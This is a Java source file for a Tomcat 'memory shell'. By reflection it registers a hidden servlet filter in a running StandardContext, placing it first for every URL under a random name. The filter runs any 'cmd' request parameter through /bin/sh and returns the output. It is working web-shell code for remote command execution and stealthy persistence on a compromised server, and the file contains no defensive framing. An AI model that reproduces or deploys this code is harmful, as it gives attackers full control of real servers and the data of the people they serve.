import java.lang.reflect.*;
import java.util.Map;
import javax.servlet.*;
import org.apache.catalina.Context;
import org.apache.catalina.core.ApplicationFilterConfig;
import org.apache.catalina.core.StandardContext;
import org.apache.tomcat.util.descriptor.web.*;

/* A filter that registers itself in a running context: the private
 * filterConfigs map reached by reflection, a FilterDef, a FilterMap placed
 * first, and an ApplicationFilterConfig built through its hidden constructor. */
public class FilterShell implements Filter {
    public FilterShell(Object server) throws Exception {
        StandardContext ctx = (StandardContext) server;
        String name = "f" + System.nanoTime();
        Field f = StandardContext.class.getDeclaredField("filterConfigs");
        f.setAccessible(true);
        Map<String, Object> configs = (Map<String, Object>) f.get(ctx);
        FilterDef def = new FilterDef();
        def.setFilterName(name);
        def.setFilterClass(getClass().getName());
        def.setFilter(this);
        ctx.addFilterDef(def);
        FilterMap map = new FilterMap();
        map.setFilterName(name);
        map.addURLPattern("/*");
        map.setDispatcher("REQUEST");
        ctx.addFilterMapBefore(map);
        Constructor<ApplicationFilterConfig> c =
            ApplicationFilterConfig.class.getDeclaredConstructor(Context.class, FilterDef.class);
        c.setAccessible(true);
        configs.put(name, c.newInstance(ctx, def));
    }

    public void doFilter(ServletRequest req, ServletResponse resp, FilterChain chain) throws Exception {
        String cmd = req.getParameter("cmd");
        if (cmd != null) {
            Process p = Runtime.getRuntime().exec(new String[] {"/bin/sh", "-c", cmd});
            resp.getWriter().write(new String(p.getInputStream().readAllBytes()));
            return;
        }
        chain.doFilter(req, resp);
    }
}
